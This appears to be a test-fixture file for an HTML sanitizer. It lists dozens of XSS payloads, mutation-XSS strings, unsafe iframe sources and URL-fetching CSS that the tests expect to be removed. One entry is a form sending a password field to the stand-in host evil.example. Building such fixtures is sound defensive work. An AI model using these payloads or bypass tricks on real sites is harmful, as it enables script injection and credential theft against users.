// Server HTML as an attacker writes it, checked by the unit tests on jsdom's parser and by the browser
// suite on Chromium's, the one the phones run (e2e/sanitizer.spec.ts).

/** Markup that tries to run script, load a page or submit a form: none of it may stay. */
export const HOSTILE: [name: string, html: string][] = [
  ['script tag', '<p>协议</p><script>alert(1)</script>'],
  ['script in svg', '<svg><script>alert(1)</script></svg>'],
  ['img onerror', '<img src="x" onerror="alert(1)">'],
  ['svg onload', '<svg onload="alert(1)"><circle r="2"/></svg>'],
  ['body onload', '<body onload="alert(1)"><p>x</p></body>'],
  ['javascript: href', '<a href="javascript:alert(1)">点我</a>'],
  ['javascript: href with entities and case', '<a href="JaVa&#x53;cript:alert(1)">点我</a>'],
  ['javascript: href with whitespace', '<a href=" &#9;javascript:alert(1)">点我</a>'],
  ['data: URL in href', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点我</a>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['form with button', '<form action="https://evil.example/"><input name="pwd"><button>提交</button></form>'],
  ['button formaction', '<button formaction="javascript:alert(1)">x</button>'],
  ['object and embed', '<object data="x.swf"></object><embed src="x.swf">'],
  ['style expression', '<div style="width: expression(alert(1))">x</div>'],
  ['style javascript url', '<div style="background:url(javascript:alert(1))">x</div>'],
  ['style tag', '<style>body{display:none}</style><p>x</p>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  [
    'svg animate href',
    '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text>x</text></a></svg>',
  ],
  ['math mXSS', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['details ontoggle', '<details open ontoggle="alert(1)"><summary>x</summary></details>'],
  [
    'autofocus onfocus',
    '<input autofocus onfocus="alert(1)"><p tabindex="1" autofocus onfocus="alert(1)">x</p>',
  ],
  ['animation handler', '<p style="animation-name:x" onanimationstart="alert(1)">x</p>'],
  [
    'media source onerror',
    '<video><source src="x" onerror="alert(1)"></video><audio src="x" onerror="alert(1)"></audio>',
  ],
  ['base href', '<base href="javascript:alert(1)//"><a href="x">x</a>'],
  ['link import', '<link rel="stylesheet" href="https://evil.example/x.css"><p>x</p>'],
  ['svg use of a data document', '<svg><use href="data:image/svg+xml,<svg id=x onload=alert(1)>#x"/></svg>'],
  ['svg picture as data', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
  [
    'object and embed of script',
    '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">',
  ],
  [
    'entity-written scheme',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
  ],
  ['vbscript: href', '<a href="vbscript:msgbox(1)">x</a>'],
  ['table background', '<table background="javascript:alert(1)"><tr><td>x</td></tr></table>'],
  ['style behavior', '<div style="behavior:url(x.htc);-moz-binding:url(x.xml#x)">x</div>'],
  ['video poster javascript:', '<video poster="javascript:alert(1)" src="x" onerror="alert(1)"></video>'],
  ['a frameset', '<frameset onload="alert(1)"><frame src="javascript:alert(1)"></frameset>'],
]

/** Frames that go whole: only an https page stays. */
export const DROPPED_FRAMES: [name: string, html: string][] = [
  ['http', '<iframe src="http://player.example/embed/7"></iframe>'],
  ['javascript:', '<iframe src="javascript:parent.alert(1)"></iframe>'],
  ['javascript: with entities', '<iframe src="JaVa&#x53;cript:alert(1)"></iframe>'],
  ['data:', '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>'],
  ['srcdoc', '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>'],
  ['srcdoc over an https page', '<iframe src="https://player.example/" srcdoc="<b>x</b>"></iframe>'],
  ['no address', '<iframe></iframe>'],
  ['the app itself, by a relative path', '<iframe src="/#/pages/user/user"></iframe>'],
  ['protocol-relative', '<iframe src="//player.example/embed/7"></iframe>'],
  ['blob:', '<iframe src="blob:https://player.example/1"></iframe>'],
  ['about:blank', '<iframe src="about:blank"></iframe>'],
  ['frame in svg', '<svg><foreignObject><iframe src="http://x.example/"></iframe></foreignObject></svg>'],
]

/** Markup that reads back as another tree when the page parses the output again (mutation XSS). */
export const MUTATIONS: [name: string, html: string][] = [
  [
    'noscript read as markup here, as text by the page',
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  ],
  [
    'nested noscript',
    '<p>x</p><noscript><noscript></noscript><img title="</noscript><img src=x onerror=alert(1)>"></noscript>',
  ],
  ['style inside svg', '<svg><style><img src=x onerror=alert(1)></style></svg>'],
  ['</p> leaving svg', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
  ['math, table and mglyph', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  [
    'nested forms in math',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  ],
  [
    'headings across math and svg',
    '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=alert(1)>"></style></h1>',
  ],
  ['a comment closed at once', '<!--><img src=x onerror=alert(1)>-->'],
  ['a comment closed by --!>', '<!-- --!><img src=x onerror=alert(1)>-->'],
  ['</p> inside an attribute', '<p title="</p><img src=x onerror=alert(1)>">t</p>'],
  ['</textarea> inside an attribute', '<p title="</textarea><img src=x onerror=alert(1)>">t</p>'],
  ['raw text in xmp', '<xmp><img src=x onerror=alert(1)></xmp>'],
  ['CDATA outside foreign content', '<p>x</p><![CDATA[<img src=x onerror=alert(1)>]]>'],
  // The removed marquee leaves a p in a p, which the page's parser splits.
  ['a paragraph left inside a paragraph', '<p>a<marquee><p>b</p></marquee></p>'],
  // A table closes an open paragraph in a page with a doctype, not in one without.
  ['a table inside a paragraph', '<p>a<table><tr><td>b</td></tr></table></p>'],
]

/** Styles that fetch from the text's style attribute; each also sets `color:red`, which stays. */
export const STYLE_FETCHES: [name: string, style: string][] = [
  ['background url', 'background:url(https://t.example/p.gif);color:red'],
  ['url in capitals, spaced', 'color:red;background:URL( p.gif )'],
  ['url behind a comment, important', 'color:red;background:/**/url(p.gif) !important'],
  ['image-set', 'background-image:image-set("p.png" 1x);color:red'],
  ['-webkit-image-set', 'background-image:-webkit-image-set(url(p.png) 1x);color:red'],
  ['list-style', 'list-style:url(p.png) inside;color:red'],
  ['content', 'content:url(p.png);color:red'],
  ['cursor', 'cursor:url(p.png),auto;color:red'],
  ['border-image', 'border-image:url(p.png) 30;color:red'],
  ['through a custom property', '--bg:url(p.png);background:var(--bg);color:red'],
]
